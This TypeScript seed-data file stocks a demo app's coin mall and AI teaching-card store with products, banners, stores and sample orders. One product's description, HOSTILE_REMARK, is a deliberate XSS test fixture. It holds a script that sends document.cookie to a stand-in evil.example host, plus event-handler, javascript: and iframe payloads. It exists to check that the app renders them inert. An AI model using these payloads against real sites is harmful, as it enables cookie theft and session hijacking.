/**
 * Seed data of the coin mall (mallCode 3) and the AI teaching cards (mallCode 2): categories,
 * products with variants, parameters and rich-text descriptions (one of them hostile, to show that
 * the app renders it inert), the mall's banners, the stores that sell AI cards, their cards, and
 * the demo user's earlier teaching orders. `price` is in hundredths of a carbon coin.
 */
import { mallProducts } from './shop.ts'
import { DEMO_USER_ID } from './users.ts'

export interface MallCategorySeed {
  id: number
  name: string
  image: string
}

export interface MallItem {
  id: string
  name: string
  coverImage: string
  coverThumbnail: string
  price: number
  priceScoreBig: number
  stock: number
  maxQuota: number
  specifications: string
  remark: string
  isHot?: boolean
  isNew?: boolean
  /** "name|value" parameter fields */
  fields: string[]
}

export interface MallProductSeed extends MallItem {
  /** the mall category it is listed under */
  categoryType: number
  variants: MallItem[]
}

export const mallCategories: MallCategorySeed[] = [
  { id: 1, name: '日用百货', image: '/static/mall/cat-daily.svg' },
  { id: 2, name: '粮油食品', image: '/static/mall/cat-food.svg' },
  { id: 3, name: '家居清洁', image: '/static/mall/cat-clean.svg' },
  { id: 4, name: '个护美妆', image: '/static/mall/cat-care.svg' },
  { id: 5, name: '数码配件', image: '/static/mall/cat-digital.svg' },
  { id: 6, name: '环保好物', image: '/static/mall/cat-green.svg' },
]

const picture = (n: number) => `/static/demo/product${((n - 1) % 6) + 1}.png`

const REMARK =
  '<h3>商品介绍</h3><p style="color:#333;line-height:1.6">精选环保材质，品质检验合格。兑换后 <strong>3 个工作日内</strong>发货，' +
  '支持全国大部分地区配送。</p><ul><li>正品保障</li><li>7 天无理由退换</li></ul>'

/** A description that tries everything a hostile server text could: none of it may run or load. */
export const HOSTILE_REMARK =
  '<p>这是一段安全测试说明文字。</p>' +
  '<script>window.__mallHacked = true; fetch("https://evil.example/steal?c=" + document.cookie)</script>' +
  '<img src="x" onerror="window.__mallHacked = true; alert(1)">' +
  '<a href="javascript:alert(1)">点击领取红包</a>' +
  '<iframe src="https://evil.example/frame"></iframe>' +
  '<div style="background:url(https://evil.example/track.png);color:#333">背景文字</div>' +
  '<p onclick="alert(1)">点我无效</p>'

function item(id: string, name: string, price: number, stock: number, maxQuota: number, n: number, extra: Partial<MallItem> = {}): MallItem {
  return {
    id,
    name,
    coverImage: `${picture(n)},${picture(n + 1)}`,
    coverThumbnail: '',
    price,
    priceScoreBig: Math.ceil(price / 100),
    stock,
    maxQuota,
    specifications: '',
    remark: REMARK,
    fields: [],
    ...extra,
  }
}

/** The water tab's recommended products, listed in the mall too, each in a category. */
const fromShop: MallProductSeed[] = mallProducts.map((p, i) => ({
  ...item(p.id, p.name, p.price, p.stock, p.maxQuota, i + 1, { coverImage: p.coverImage }),
  categoryType: [1, 1, 6, 2, 1, 3, 3, 6, 4][i] ?? 1,
  variants: [],
  fields: ['品牌|绿邻优选', '产地|中国'],
}))

/** A product with three variants: one of them sold out. */
const tote: MallProductSeed = {
  ...item('1201', '环保帆布托特包', 8000, 50, 2, 2, {
    coverThumbnail: `${picture(2)}, ${picture(3)}, ${picture(4)}`,
    isHot: true,
    isNew: true,
    fields: ['材质|加厚帆布', '尺寸|40×35cm', '颜色|米白', '产地|', '无效字段', '|空名称', '多|竖|线'],
    remark: REMARK + '<p><img src="/static/demo/product2.png" alt="细节图"></p>',
  }),
  categoryType: 6,
  variants: [
    item('1202', '环保帆布托特包 小号', 8000, 30, 2, 2, { specifications: '小号' }),
    item('1203', '环保帆布托特包 大号', 12000, 20, 2, 3, { specifications: '大号' }),
    item('1204', '环保帆布托特包 礼盒装', 20000, 0, 1, 4, { specifications: '礼盒装' }),
  ],
}

/** An expensive product: most balances fall short of it. */
const purifier: MallProductSeed = {
  ...item('1205', '家用智能净水器', 300000, 8, 1, 6, { fields: ['功率|60W', '滤芯寿命|12个月'] }),
  categoryType: 5,
  variants: [],
}

/** A product whose description is hostile. */
const probe: MallProductSeed = {
  ...item('1206', '安全测试商品（描述含脚本）', 1000, -1, 0, 5, { remark: HOSTILE_REMARK }),
  categoryType: 1,
  variants: [],
}

const names = [
  '竹制牙刷 4 支装', '棉麻收纳篮', '再生纸笔记本', '玻璃密封罐 3 件套', '不锈钢吸管套装', '可降解保鲜袋',
  '蜂蜡保鲜布', '天然丝瓜络', '有机燕麦片 1kg', '山茶油 500ml', '手工皂礼盒', '旅行分装瓶', '数据线收纳包',
  '太阳能充电宝', '节能 LED 台灯', '环保种子盲盒',
]
/** Enough further products for a second page of the mall's grid. */
const more: MallProductSeed[] = names.map((name, i) => ({
  ...item(String(1301 + i), name, [990, 1580, 2990, 5500, 12000, 25000, 68000, 210000][i % 8], [-1, 6, 40, 0, 120][i % 5], [0, 3, 0, -1][i % 4], i + 3),
  categoryType: (i % 6) + 1,
  variants: [],
}))

export const mallProductSeeds: MallProductSeed[] = [tote, purifier, probe, ...fromShop, ...more]

/** The coin mall's banners (the banner record with id 1). */
export const mallBanners = [
  { image: '/static/mall/banner1.svg', title: '绿色兑换 环保生活', link: '/pages/shopType?id=6&name=%E7%8E%AF%E4%BF%9D%E5%A5%BD%E7%89%A9' },
  { image: '/static/mall/banner2.svg', title: '限时特惠 惊喜不断', link: 'https://evil.example/promo' },
  { image: '/static/mall/banner3.svg', title: '新品上线 快来尝鲜', link: '' },
]

// ---- AI teaching cards

export interface CardStoreSeed {
  id: number
  name: string
  address: string
  lat: number
  lon: number
}

export interface TeachingCardSeed {
  id: number
  storeId: number
  name: string
  priceBig: string
  /** 2 single, 3 family */
  type: number
  remark: string
}

export const cardStores: CardStoreSeed[] = [
  { id: 501, name: '翠湖AI学习中心', address: '杭州市西湖区文三路翠湖花园商业街 12 号', lat: 30.2795, lon: 120.1293 },
  { id: 502, name: '滨江智慧教育馆', address: '杭州市滨江区江南大道 588 号 3 楼', lat: 30.2083, lon: 120.2119 },
  { id: 503, name: '西溪青少年AI课堂', address: '杭州市余杭区五常大道 181 号', lat: 30.2711, lon: 120.0633 },
]

export const teachingCards: TeachingCardSeed[] = [
  { id: 3101, storeId: 501, name: 'AI学习月卡', priceBig: '99.00', type: 2, remark: '30 天内不限次使用 AI 学习规划与练习。' },
  { id: 3102, storeId: 501, name: 'AI学习年卡', priceBig: '899.00', type: 2, remark: '365 天个人学习计划，每月一份学习报告。' },
  { id: 3103, storeId: 501, name: '家庭共享季卡', priceBig: '399.00', type: 3, remark: '最多 3 位家庭成员共享，90 天有效。' },
  { id: 3104, storeId: 501, name: '家庭共享年卡', priceBig: '1299.00', type: 3, remark: '' },
  { id: 3105, storeId: 501, name: '体验课程包', priceBig: '19.90', type: 1, remark: '不在卡种之内，不会展示。' },
  { id: 3201, storeId: 502, name: '家庭成长月卡', priceBig: '199.00', type: 3, remark: '亲子互动课程与家庭学习报告。' },
  { id: 3202, storeId: 502, name: '家庭成长年卡', priceBig: '1699.00', type: 3, remark: '' },
]

/** A teaching order as the server keeps it (`selectAiSelfOrderPage` rows). */
export interface TeachingOrderSeed {
  id: number
  userId: string
  stateName: string
  payCompleteTime: number
  productInfoList: { id: number; name: string; num: number; priceStr: string }[]
  cardPassword: string
  storeAddress: string
  lat: number
  lon: number
  priceStr: string
  payType: number
  data: string
  createTime: string
  updateTime: string
}

/** The demo user's earlier orders, newest first; `now` fixes their times. */
export function teachingOrderSeeds(now: number): TeachingOrderSeed[] {
  const order = (id: number, card: TeachingCardSeed, stateName: string, daysAgo: number, cardPassword: string): TeachingOrderSeed => {
    const store = cardStores.find((s) => s.id === card.storeId)!
    const created = new Date(now - daysAgo * 86_400_000)
    const time = `${created.getFullYear()}-${String(created.getMonth() + 1).padStart(2, '0')}-${String(created.getDate()).padStart(2, '0')} 10:20:00`
    return {
      id,
      userId: DEMO_USER_ID,
      stateName,
      payCompleteTime: now - daysAgo * 86_400_000 + 15 * 60_000,
      productInfoList: [{ id: card.id, name: card.name, num: 1, priceStr: card.priceBig }],
      cardPassword,
      storeAddress: store.address,
      lat: store.lat,
      lon: store.lon,
      priceStr: card.priceBig,
      payType: 1,
      data: `alipay_sdk=lumaro-demo&out_trade_no=AI${id}&total_amount=${card.priceBig}`,
      createTime: time,
      updateTime: time,
    }
  }
  return [
    order(202506020003, teachingCards[2], '已支付', 12, 'AIF-7Q2M-58KD'),
    order(202505180002, teachingCards[0], '支付超时', 27, ''),
    order(202504300001, teachingCards[5], '已退款', 45, 'AIF-3LZ8-11PA'),
  ]
}
